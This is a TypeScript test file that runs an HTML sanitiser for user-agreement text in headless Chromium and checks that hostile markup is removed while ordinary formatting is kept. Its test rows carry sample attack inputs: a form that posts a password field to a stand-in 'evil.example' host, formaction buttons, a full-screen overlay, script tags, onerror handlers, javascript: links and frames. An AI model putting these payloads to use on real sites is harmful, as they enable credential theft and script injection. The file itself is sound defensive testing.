// The agreement sanitiser against hostile server HTML, run in Chromium: happy-dom's parser does
// not give DOMPurify what a browser gives it, so the table runs where the app runs.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { build } from 'esbuild';
import { chromium, type Browser, type Page } from 'playwright-core';
import { CHROMIUM_FLAGS, findChromium } from './harness';

/**
 * One browser and one page serve all the tests; the sanitiser is loaded into that page once and
 * then only called.
 */
let browser: Browser;
let page: Page;

beforeAll(async () => {
  // The bundle stays in memory. The iife format with a global name puts the module's exports on
  // window.sanitizer, where the calls below find them.
  const bundle = await build({
    entryPoints: ['src/components/rich-text/sanitize.ts'],
    bundle: true,
    write: false,
    format: 'iife',
    globalName: 'sanitizer',
    target: 'es2020',
  });
  browser = await chromium.launch({ executablePath: findChromium(), headless: true, args: CHROMIUM_FLAGS });
  page = await browser.newPage();
  await page.setContent('<!doctype html><html><body></body></html>');
  await page.addScriptTag({ content: bundle.outputFiles[0].text });
});
afterAll(() => browser?.close());

/**
 * The argument is serialised into the page and the string comes back, so null, numbers and objects
 * can be passed as well as HTML.
 */
const sanitize = (html: unknown) => page.evaluate((h) => (window as unknown as { sanitizer: { sanitizeHtml(v: unknown): string } }).sanitizer.sanitizeHtml(h), html);

describe('sanitizeHtml', () => {
  // Each row gives a label, the input and the exact output. Two outcomes differ: forms and
  // controls go with their contents (the textarea's x is lost), while a div or link only loses
  // attributes and keeps its text, as 中奖了 does.
  it.each<[string, string, string]>([
    ['a form that posts what was typed elsewhere', '<p>条款</p><form action="https://evil.example/steal" method="post"><input name="pw"><button>提交</button></form>', '<p>条款</p>'],
    ['controls outside a form', '<p>a<textarea>x</textarea><select><option>1</option></select><input type="image" formaction="https://evil.example"></p>', '<p>a</p>'],
    ['a button that submits elsewhere', '<div><button formaction="https://evil.example" form="f">点我</button>好</div>', '<div>好</div>'],
    ['a fixed element over the whole screen', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">中奖了</div>', '<div>中奖了</div>'],
    ['the kit\'s own full-screen class', '<div class="van-overlay rt-mask">遮住</div>', '<div>遮住</div>'],
    ['a style sheet', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    ['a script and a handler', '<img src="/a.png" onerror="alert(1)"><script>alert(2)</script>', '<img src="/a.png">'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>y</p>', '<p>y</p>'],
    ['an SVG with a script', '<svg><script>alert(1)</script><a href="javascript:alert(2)"><text>t</text></a></svg>', ''],
  ])('drops %s', async (_what, html, safe) => expect(await sanitize(html)).toBe(safe));

  // The counterpart of the table: this markup must come through unchanged, except that the link
  // gains its target and rel. With noopener the opened page gets no handle on the app's window.
  it('keeps the text markup of an agreement; links open outside', async () => {
    expect(await sanitize('<h3 id="s1">第一条</h3><p><strong>加粗</strong><br><a href="https://example.com/x">链接</a></p><table><tbody><tr><td>一</td></tr></tbody></table>')).toBe(
      '<h3 id="s1">第一条</h3><p><strong>加粗</strong><br><a href="https://example.com/x" target="_blank" rel="noopener noreferrer">链接</a></p><table><tbody><tr><td>一</td></tr></tbody></table>',
    );
  });

  // Values that are not strings give an empty string too; they neither throw nor get printed, so
  // 42 does not become "42".
  it.each([[null], [42], [{}], ['']])('%j gives nothing', async (v) => expect(await sanitize(v)).toBe(''));
});
